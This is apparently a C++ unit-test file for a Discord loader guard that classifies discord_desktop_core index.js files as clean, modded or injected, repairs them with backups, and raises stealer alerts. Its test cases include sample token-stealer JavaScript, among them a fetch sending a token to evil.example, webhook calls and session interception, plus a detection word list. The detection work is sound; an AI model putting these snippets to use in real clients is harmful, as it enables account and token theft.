/*
 * Tests the Discord loader guard. classifyDiscordIndex labels the text of a discord_desktop_core
 * index.js as clean, mod or injected, with a detail. discordIndexFiles finds loaders in Windows
 * and Linux layouts, mapping each path to its client, and checkDiscord classifies each one it
 * reads. repairDiscord backs up a loader and rewrites it. stealerWatcher turns loader checks and
 * newly seen browser extensions into events. Environment variables are pointed at temporary
 * folders through ScopedEnv, so the search sees only the files each test writes.
 */
#include "stealer/discord.h"

#include <gtest/gtest.h>

#include <cstdlib>

#include "platform/platform.h"
#include "stealer/watcher.h"
#include "tests/support/tempdir.h"

namespace kes {
namespace {
namespace fs = std::filesystem;
using test::ScopedEnv;
using test::TempDir;
using test::readText;
using test::writeText;

}  // namespace

// Lets gtest print a LoaderClass as status(detail) when a comparison fails. It lives in kes,
// outside the anonymous namespace, so lookup finds it next to the type.
void PrintTo(const LoaderClass& c, std::ostream* os) { *os << c.status << "(" << c.detail << ")"; }

namespace {

TEST(ClassifyDiscordIndex, RealisticLoaders) {
  struct Case {
    const char* name;
    std::string content;
    LoaderClass want;
  };
  // The standard loader line alone is clean, whatever its byte-order mark, line ends, quotes or
  // spacing. Requires of known mods before it give mod, named after the first one. Any other extra
  // code gives injected. The detail is the suspicious word found, and the cases fit the earliest
  // match: "api/webhooks" comes before the "webhook" inside it. The binary case passes an explicit
  // length so its zero bytes stay in the string.
  const Case cases[] = {
      {"standard line with a byte-order mark and a line end",
       "\xEF\xBB\xBFmodule.exports = require('./core.asar');\r\n", {"clean", ""}},
      {"double quotes, no semicolon, spaces inside", "  module.exports=require( \"./core.asar\" )\n\n",
       {"clean", ""}},
      {"BetterDiscord before the core",
       "require(\"C:\\\\Users\\\\ann\\\\AppData\\\\Roaming\\\\BetterDiscord\\\\data\\\\betterdiscord.asar\");\n"
       "module.exports = require(\"./core.asar\");",
       {"mod", "BetterDiscord"}},
      {"Vencord on Linux", "require(\"/home/ann/.config/Vencord/dist/patcher.js\");\nmodule.exports = require('./core.asar');\n",
       {"mod", "Vencord"}},
      {"two mods", "require('/opt/OpenAsar/index.js'); require('/x/replugged/y.js');\nmodule.exports = require('./core.asar');",
       {"mod", "OpenAsar"}},
      {"a mod named only in a comment is still extra code",
       "// vencord\nmodule.exports = require('./core.asar');", {"injected", ""}},
      {"webhook address after the loader",
       "module.exports = require('./core.asar');\nconst https = require('https');\n"
       "const hook = 'https://discord.com/api/webhooks/1234/abcd';\nhttps.get(hook);",
       {"injected", "api/webhooks"}},
      {"the word webhook first",
       "var webhook = 'https://discord.com/api/webhooks/1/x';\nmodule.exports = require('./core.asar');",
       {"injected", "webhook"}},
      {"token grabber through the session",
       "module.exports = require('./core.asar');\nconst { session } = require('electron');\n"
       "session.defaultSession.webRequest.onCompleted({ urls: ['https://discord.com/api/v9/users/@me'] }, d => {});",
       {"injected", "session.defaultSession"}},
      {"mod plus a token thief",
       "require('C:/x/BetterDiscord/data/betterdiscord.asar');\nfetch('https://evil.example/?t=' + getToken());\n"
       "module.exports = require('./core.asar');",
       {"injected", "getToken"}},
      {"extra code without a suspicious word",
       "module.exports = require('./core.asar');\nrequire('child_process').exec('calc.exe');",
       {"injected", ""}},
      {"a second loader of something else", "module.exports = require('./evil.asar');", {"injected", ""}},
      {"empty file", "", {"injected", ""}},
      {"binary bytes", std::string("\x7f" "ELF\x02\x01\x00\x00\xff\xfe password", 20), {"injected", "password"}},
  };
  // A mod next to suspicious code is still injected, and a mod name seen only in a comment is not
  // a mod.
  for (const Case& c : cases) EXPECT_EQ(classifyDiscordIndex(c.content), c.want) << c.name;
}

// A client installed under a temporary LOCALAPPDATA in the Windows layout.
struct WindowsInstall {
  TempDir tmp;
  // Declared after tmp so the folder exists before LOCALAPPDATA is pointed at it. The variable is
  // restored before the folder goes away.
  ScopedEnv local{"LOCALAPPDATA", tmp.path().string()};
  // Builds LOCALAPPDATA/<client>/<app folder>/modules/<core folder>/discord_desktop_core/index.js,
  // the layout the Windows search expects.
  fs::path loader(const std::string& client, const std::string& app, const std::string& core) const {
    return tmp.path() / client / app / "modules" / core / "discord_desktop_core" / "index.js";
  }
};

// Every app-* folder and every discord_desktop_core-N folder is searched, across client folders,
// and each loader maps to its client folder name.
TEST(DiscordIndexFiles, WindowsLayoutEveryAppAndCoreVersion) {
  WindowsInstall w;
  const fs::path a = w.loader("Discord", "app-1.0.9001", "discord_desktop_core-1");
  const fs::path b = w.loader("Discord", "app-1.0.9002", "discord_desktop_core-3");
  const fs::path c = w.loader("DiscordCanary", "app-1.0.50", "discord_desktop_core-1");
  // Content does not matter for discovery. Only where the file sits and that it is a regular file
  // do.
  for (const fs::path& p : {a, b, c}) writeText(p, std::string(kStandardLoader));
  // Not loaders: another folder name, the core folder without its version,
  // a folder named index.js.
  writeText(w.tmp / "Discord/packages/modules/discord_desktop_core-1/discord_desktop_core/index.js", "x");
  writeText(w.tmp / "Discord/app-1.0.9001/modules/discord_desktop_core/index.js", "x");
  fs::create_directories(w.loader("DiscordPTB", "app-2", "discord_desktop_core-1"));
  // DiscordPTB is absent from the result because its index.js is a folder.
  const auto files = discordIndexFiles();
  const std::map<std::string, std::string> want = {
      {a.string(), "Discord"}, {b.string(), "Discord"}, {c.string(), "DiscordCanary"}};
  EXPECT_EQ(files, want);
}

TEST(DiscordIndexFiles, LinuxLayoutWithFlatpakAndSnap) {
  TempDir home;
  // With LOCALAPPDATA, APPDATA and XDG_CONFIG_HOME empty, only the paths under HOME are searched.
  ScopedEnv h("HOME", home.path().string()), l("LOCALAPPDATA", ""), a("APPDATA", ""), x("XDG_CONFIG_HOME", "");
  const fs::path native = home / ".config/discord/0.0.35/modules/discord_desktop_core/index.js";
  // On Linux the version folder has no app- prefix, and the core folder may or may not carry a -N
  // suffix.
  const fs::path dashed = home / ".config/discordcanary/0.0.120/modules/discord_desktop_core-2/discord_desktop_core/index.js";
  const fs::path flatpak = home / ".var/app/com.discordapp.Discord/config/discord/0.0.40/modules/discord_desktop_core/index.js";
  const fs::path snap = home / "snap/discord/current/.config/discorddevelopment/0.0.2/modules/discord_desktop_core/index.js";
  for (const fs::path& p : {native, dashed, flatpak, snap}) writeText(p, "x");
  writeText(home / ".config/Discord/0.0.35/modules/discord_desktop_core/index.js", "x");  // case matters on Linux
  // Lowercase folder names map to client names: discordcanary to DiscordCanary and
  // discorddevelopment to DiscordDevelopment. The Flatpak and Snap locations are found as well.
  const std::map<std::string, std::string> want = {{native.string(), "Discord"},
                                                   {dashed.string(), "DiscordCanary"},
                                                   {flatpak.string(), "Discord"},
                                                   {snap.string(), "DiscordDevelopment"}};
  EXPECT_EQ(discordIndexFiles(), want);
}

TEST(CheckDiscord, LinksHugeAndUnreadableFiles) {
  WindowsInstall w;
  const fs::path clean = w.loader("Discord", "app-1", "discord_desktop_core-1");
  const fs::path huge = w.loader("DiscordCanary", "app-1", "discord_desktop_core-1");
  const fs::path link = w.loader("DiscordDevelopment", "app-1", "discord_desktop_core-1");
  const fs::path fifo = w.loader("DiscordPTB", "app-1", "discord_desktop_core-1");
  writeText(clean, "module.exports = require('./core.asar');\n");
  // The standard line followed by megabytes of padding and a webhook.
  writeText(huge, std::string(kStandardLoader) + std::string(kMaxLoader, ' ') + "webhook");
  writeText(w.tmp / "elsewhere.js", std::string(kStandardLoader));
  fs::create_directories(link.parent_path());
  // A link, even to the standard loader, is reported as injected with kLinkDetail, whatever its
  // target holds.
  fs::create_symlink(w.tmp / "elsewhere.js", link);
  // The text file is written only to create the parent folders. It is then removed so mkfifo can
  // put a named pipe at the same path.
  writeText(fifo, "");
  fs::remove(fifo);
  ASSERT_EQ(std::system(("mkfifo '" + fifo.string() + "'").c_str()), 0);

  // Results follow the sorted path order of discordIndexFiles: Discord, DiscordCanary,
  // DiscordDevelopment.
  const auto checks = checkDiscord();
  ASSERT_EQ(checks.size(), 3u);  // the FIFO is neither read nor listed
  EXPECT_EQ(checks[0].Path, clean.string());
  EXPECT_EQ(checks[0].Status, "clean");
  EXPECT_EQ(checks[1].Path, huge.string());
  EXPECT_EQ(checks[1].Status, "injected");
  EXPECT_EQ(checks[1].Detail, "");  // the word lies past the part read
  EXPECT_EQ(checks[2].Path, link.string());
  EXPECT_EQ(checks[2].Status, "injected");
  EXPECT_EQ(checks[2].Detail, kLinkDetail);
  // True here because two of the three checks are injected.
  EXPECT_TRUE(discordInjected(checks));
  // A clean check's JSON has client, path and status, with no detail field.
  EXPECT_EQ(dumpJson(toJson(checks[0])),
            "{\"client\":\"Discord\",\"path\":" + dumpJson(Json(clean.string())) + ",\"status\":\"clean\"}");
}

TEST(RepairDiscord, BacksUpThenCleanOnTheNextCheck) {
  WindowsInstall w;
  const fs::path f = w.loader("Discord", "app-1", "discord_desktop_core-1");
  const std::string injected = "module.exports = require('./core.asar');\nfetch('https://x/api/webhooks/1');\n";
  writeText(f, injected);
  const fs::path backups = w.tmp / "Torvelle" / "Quarantine";
  // The time is fixed so discordBackupName(t) can rebuild the backup file name the repair used.
  const TimePoint t = Clock::now();
  ASSERT_EQ(checkDiscord().at(0).Status, "injected");

  // The repair creates the backup folder, stores the old text there, and writes kStandardLoader
  // with mode 0644.
  ASSERT_TRUE(repairDiscord(f.string(), backups, t));
  EXPECT_EQ(readText(f), kStandardLoader);
  // Masked with perms::all so only the read, write and execute bits are compared.
  EXPECT_EQ(fs::status(f).permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
  EXPECT_EQ(readText(backups / discordBackupName(t)), injected);
  EXPECT_EQ(checkDiscord().at(0).Status, "clean");

  // A second repair in the same second keeps the first backup.
  writeText(f, "evil()");
  ASSERT_TRUE(repairDiscord(f.string(), backups, t));
  EXPECT_EQ(readText(backups / discordBackupName(t)), injected);
  // Cuts the seven characters ".js.bak" from the first name and appends "-2.js.bak". For example,
  // X.js.bak becomes X-2.js.bak, so the earlier backup is kept.
  const std::string second = discordBackupName(t).substr(0, discordBackupName(t).size() - 7) + "-2.js.bak";
  EXPECT_EQ(readText(backups / second), "evil()");
}

TEST(RepairDiscord, NothingChangesWithoutABackupOrForAnotherFile) {
  WindowsInstall w;
  const fs::path f = w.loader("Discord", "app-1", "discord_desktop_core-1");
  const std::string injected = "module.exports = require('./core.asar');steal()";
  writeText(f, injected);
  // The backup folder cannot be made: a file stands in its way.
  writeText(w.tmp / "blocked", "");
  // Without a time argument the repair still needs the backup first. If the backup fails, the
  // loader is left as it was.
  auto r = repairDiscord(f.string(), w.tmp / "blocked" / "Quarantine");
  ASSERT_FALSE(r);
  EXPECT_NE(r.error().text().find("backup failed"), std::string::npos) << r.error();
  EXPECT_NE(r.error().text().find("not changed"), std::string::npos) << r.error();
  EXPECT_EQ(readText(f), injected);

  // Only a current loader file is ever written.
  writeText(w.tmp / "other.js", "keep");
  // other.js is not a discovered loader, so the repair refuses before any write. Not even the
  // backup folder q is created.
  auto other = repairDiscord((w.tmp / "other.js").string(), w.tmp / "q");
  ASSERT_FALSE(other);
  EXPECT_EQ(other.error().text(), kNotALoader);
  EXPECT_EQ(readText(w.tmp / "other.js"), "keep");
  EXPECT_FALSE(fs::exists(w.tmp / "q"));
}

TEST(RepairDiscord, ALinkIsReplacedAndItsTargetLeftAlone) {
  WindowsInstall w;
  const fs::path f = w.loader("Discord", "app-1", "discord_desktop_core-1");
  writeText(w.tmp / "payload.js", "steal()");
  fs::create_directories(f.parent_path());
  fs::create_symlink(w.tmp / "payload.js", f);
  const TimePoint t = Clock::now();
  // The link itself is replaced by a regular file. The backup records a one-line description of
  // the link instead of the target's content.
  ASSERT_TRUE(repairDiscord(f.string(), w.tmp / "q", t));
  EXPECT_FALSE(fs::is_symlink(fs::symlink_status(f)));
  EXPECT_EQ(readText(f), kStandardLoader);
  EXPECT_EQ(readText(w.tmp / "payload.js"), "steal()");
  EXPECT_EQ(readText(w.tmp / "q" / discordBackupName(t)), "symbolic link to " + (w.tmp / "payload.js").string() + "\n");
}

TEST(StealerWatcher, AlertsInjectedOnEveryPassAndNewExtensionsOnce) {
  TempDir tmp;
  Settings conf;
  int notified = 0;
  // The first callback counts notifications, so logged events and notifications can be told apart
  // below.
  EventLog log([&](const std::string&, const std::string&) { ++notified; }, [] { return true; });
  ExtBaseline baseline(tmp / "extensions.json");
  std::vector<BrowserExt> installed = {{"Chrome", std::string(32, 'a'), "Known", false}};
  StealerDeps deps;
  deps.settings = [&] { return conf; };
  deps.events = &log;
  deps.baseline = &baseline;
  deps.discord = [] {
    return std::vector<DiscordCheck>{{"Discord", "/d/a/index.js", "clean", ""},
                                      {"DiscordPTB", "/d/b/index.js", "injected", "webhook"}};
  };
  deps.extensions = [&] { return installed; };

  // Events carry the time passed to the watcher, so an explicit base time makes Time comparable.
  const TimePoint t0 = Clock::now() - std::chrono::hours(1);
  // On the first pass the baseline learns the installed extensions without an event. The injected
  // loader yields one critical event keyed discord|path.
  StealerPass p = stealerWatcher(deps, t0);  // learns the baseline
  EXPECT_EQ(p.injected, 1);
  EXPECT_EQ(p.extensions, 0);
  auto ev = log.snapshot();
  ASSERT_EQ(ev.size(), 1u);
  EXPECT_EQ(ev[0].Kind, "stealer");
  EXPECT_EQ(ev[0].Sev, "critical");
  EXPECT_EQ(ev[0].Time, t0);
  EXPECT_EQ(ev[0].Path, "/d/b/index.js");
  EXPECT_EQ(ev[0].Ref, "discord|/d/b/index.js");
  EXPECT_EQ(ev[0].En, "An account stealer was injected into Discord (DiscordPTB) — click 'Repair' and change your password now");
  EXPECT_EQ(ev[0].He, "גונב חשבונות הוזרק לדיסקורד (DiscordPTB) — לחץ 'תיקון' ושנה סיסמה מיד");

  installed.push_back({"Edge", std::string(32, 'b'), "Coupons", false});
  // The injected loader is logged again on each pass, and the new Edge extension adds a med event.
  // ev[0] is the newest, so snapshot lists the latest event first.
  p = stealerWatcher(deps, t0 + kStealerEvery);
  EXPECT_EQ(p.injected, 1);  // still injected: alerted again
  EXPECT_EQ(p.extensions, 1);
  ev = log.snapshot();
  ASSERT_EQ(ev.size(), 3u);
  EXPECT_EQ(ev[0].Sev, "med");
  EXPECT_EQ(ev[0].Ref, "ext|Edge/" + std::string(32, 'b'));
  EXPECT_EQ(ev[0].Path, "");
  EXPECT_EQ(ev[0].En, "A new Edge extension was installed: Coupons — make sure you installed it");
  EXPECT_EQ(ev[0].He, "תוסף חדש הותקן ב-Edge: Coupons — ודא שהתקנת אותו בעצמך");
  // The two notifications are the first pass's injected alert and the new extension.
  EXPECT_EQ(notified, 2);  // the same loader is notified once in ten minutes

  // Coupons was already reported, so the third pass finds no new extension.
  EXPECT_EQ(stealerWatcher(deps, t0 + 2 * kStealerEvery).extensions, 0);
  // Seen first by the page's listing: the watcher does not alert it again.
  installed.push_back({"Brave", std::string(32, 'c'), "Seen on the page", false});
  // This diff reports the Brave extension to the page, so the watcher's next diff no longer counts
  // it as fresh.
  EXPECT_EQ(baseline.diff(installed).fresh.size(), 1u);
  EXPECT_EQ(stealerWatcher(deps, t0 + 2 * kStealerEvery).extensions, 0);
  conf.Stealer = false;
  const std::size_t before = log.snapshot().size();
  // With Stealer off the pass does not run and logs nothing.
  EXPECT_FALSE(stealerWatcher(deps, t0 + 3 * kStealerEvery).ran);
  EXPECT_EQ(log.snapshot().size(), before);
}

}  // namespace
}  // namespace kes
